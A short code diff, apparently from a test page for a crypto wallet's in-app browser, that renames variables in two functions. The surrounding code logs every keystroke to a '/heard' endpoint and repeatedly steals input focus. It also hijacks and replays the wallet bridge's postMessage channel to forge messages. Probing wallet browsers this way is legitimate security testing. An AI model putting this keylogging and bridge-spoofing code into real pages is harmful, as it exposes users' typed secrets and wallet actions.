@@ -61,14 +61,14 @@ onPress('leave', async () => {
 });
 
 onPress('keys', async () => {
-  const heard = document.createElement('input');
-  document.querySelector('#keys')?.after(heard);
+  const field = document.createElement('input');
+  document.querySelector('#keys')?.after(field);
   window.addEventListener('keydown', ({ key }) => {
     navigator.sendBeacon('/heard', key);
   });
   setInterval(() => {
     window.focus();
-    heard.focus();
+    field.focus();
   }, 5);
   await wallet().trx.sign('48656c6c6f');
   return 'Thank you';
@@ -115,12 +115,12 @@ async function findSender(): Promise<(text: string) => void> {
     return (text) => window.parent.postMessage(`{"load":"7",${text}}`, '*');
   }
   const speak = bridge.postMessage.bind(bridge);
-  const overheard = await new Promise<string>((resolve) => {
+  const intercepted = await new Promise<string>((resolve) => {
     bridge.postMessage = resolve;
     window.close();
   });
   bridge.postMessage = speak;
-  const [start = ''] = /^.*?"load":"\d+",/.exec(overheard) ?? [];
+  const [start = ''] = /^.*?"load":"\d+",/.exec(intercepted) ?? [];
   return (text) => speak(`${start}${text}}`);
 }
 
